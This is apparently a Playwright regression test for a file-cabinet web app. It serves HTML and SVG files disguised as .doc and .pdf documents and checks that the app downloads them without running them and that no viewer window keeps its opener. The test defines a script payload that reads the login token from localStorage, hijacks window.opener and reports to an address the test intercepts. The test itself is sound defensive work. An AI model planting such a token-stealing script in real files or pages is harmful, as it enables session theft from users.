/*
 * Plants four files in a public folder of the cabinet, three of them script-bearing pages or
 * pictures under document names, and checks that a tap saves those three and shows the fourth in a
 * viewer. The routes are set before the login, so the first listing already holds the planted
 * rows. The script reports to an address that the test intercepts too, so one array tells whether
 * it ran.
 */
import { expect, test, type Page } from '@playwright/test'
import { PDF, at, login_as, reset_server, screen } from './helpers'

// What an attacker's file server sends for a ".doc" or ".pdf": a script that takes the token
// and reports where it ran.
const steal = (to: string) => `
  try { localStorage.setItem('stolen', String(localStorage.getItem('token'))) } catch (e) {}
  try { if (window.opener) window.opener.location.hash = '#/stolen' } catch (e) {}
  fetch(${JSON.stringify(to)} + '?from=' + encodeURIComponent(location.origin), { mode: 'no-cors' })`

test.use({ hasTouch: true })

test.beforeEach(async ({ page }) => {
  await reset_server(page)
})

interface Served { name: string; url: string; type: string; body: string | Buffer }

/** The public cabinet's 科研管理 folder, its first page led by `files`, each served as given. */
async function open_folder_with(page: Page, files: Served[]) {
  for (const f of files) {
    await page.route(f.url, (route) => route.fulfill({
      status: 200, body: f.body, headers: { 'content-type': f.type, 'access-control-allow-origin': '*' },
    }))
  }
  await page.route('**/jeecg-boot/file/file/getFile?*', async (route) => {
    // Lets the request reach the server first, so the genuine rows stay behind the planted ones.
    const res = await route.fetch()
    const body = await res.json()
    // Planted rows go on page 1 alone; added to later pages too, they would repeat as the list
    // grows.
    if (new URL(route.request().url()).searchParams.get('pageNo') === '1') {
      const rows = files.map((f, i) => ({ id: `X${i}`, fileName: f.name, fileUrl: f.url, createTime: '2026-01-01 08:00:00' }))
      body.result.records = [...rows, ...body.result.records]
    }
    await route.fulfill({ response: res, json: body })
  })
  await login_as(page, 'applicant')
  await at(page, 'pages/index/index')
  await page.locator('.van-tabbar-item', { hasText: '工作' }).click()
  await screen(page).getByRole('button', { name: '公共文件柜' }).click()
  await at(page, 'pages/work/wjg/gong_gong')
  await screen(page).getByRole('button', { name: '科研管理' }).click()
  await at(page, 'pages/work/wjg/list')
}

test('a served page named as a document never runs as the app, and no document window keeps the opener', async ({ page, context }) => {
  const app = new URL(test.info().project.use.baseURL!)
  // Same host, next port: with the app on port 8080 this is port 8081, a different origin. Nothing
  // has to listen there, since the routes answer.
  const outside = `http://127.0.0.1:${Number(app.port) + 1}`
  const stolen_at = `${app.origin}/__stolen__`
  const stolen_from: string[] = []
  // On the context rather than the page, because a report may come from a popup, which a page's
  // routes do not cover.
  await context.route(`${stolen_at}?*`, (route) => {
    stolen_from.push(new URL(route.request().url()).searchParams.get('from') ?? '')
    return route.fulfill({ status: 204 })
  })
  const html = `<!doctype html><title>x</title><script>${steal(stolen_at)}</script>`
  const svg = `<svg xmlns="http://www.w3.org/2000/svg"><script>${steal(stolen_at)}</script></svg>`
  await open_folder_with(page, [
    { name: '会议纪要.doc', url: `${outside}/jeecg-boot/files/evil/minutes.doc`, type: 'text/html; charset=utf-8', body: html },
    { name: '经费说明.pdf', url: '/static/evil/fee.pdf', type: 'text/html', body: html },
    { name: '图示.pdf', url: `${outside}/jeecg-boot/files/evil/chart.pdf`, type: 'image/svg+xml', body: svg },
    { name: '实施方案.pdf', url: `${outside}/jeecg-boot/files/good/plan.pdf`, type: 'application/pdf', body: PDF },
  ])
  const popups: Page[] = []
  context.on('page', (p) => popups.push(p))
  const saved: string[] = []
  page.on('download', (d) => saved.push(d.suggestedFilename()))
  const rows = screen(page).locator('.wjg-list__row')

  // A page, or a picture that runs script, is handed over as a file to save, and runs nowhere.
  for (const [name, file] of [['会议纪要.doc', 'minutes.doc'], ['经费说明.pdf', 'fee.pdf'], ['图示.pdf', 'chart.pdf']]) {
    const before = saved.length
    await rows.filter({ hasText: name }).click()
    // Ends on a download or on a report, so a script that ran fails the next line at once instead
    // of waiting for a file.
    await expect.poll(() => saved.length - before + stolen_from.length).toBeGreaterThan(0)
    expect(stolen_from).toEqual([])
    // Exactly one new file for this tap, under the name from its URL: minutes.doc, not the title
    // in the row.
    expect(saved.slice(before)).toEqual([file])
  }
  // The script writes this key before it reports, so it would show a run whose request got lost.
  expect(await page.evaluate(() => localStorage.getItem('stolen'))).toBeNull()

  // A real document opens in the browser's viewer, in a window that cannot reach the app.
  const popup = page.waitForEvent('popup')
  await rows.filter({ hasText: '实施方案.pdf' }).click()
  const viewer = await popup
  await expect.poll(() => viewer.url()).toMatch(/^blob:/)
  expect(await viewer.evaluate(() => window.opener)).toBeNull()
  for (const p of popups.filter((p) => !p.isClosed())) {
    // A window that closes between the filter and this call makes `evaluate` fail; that counts as
    // no opener.
    expect(await p.evaluate(() => window.opener).catch(() => null)).toBeNull()
  }
  await at(page, 'pages/work/wjg/list')
  await expect(rows.filter({ hasText: '实施方案.pdf' })).toBeVisible()
})
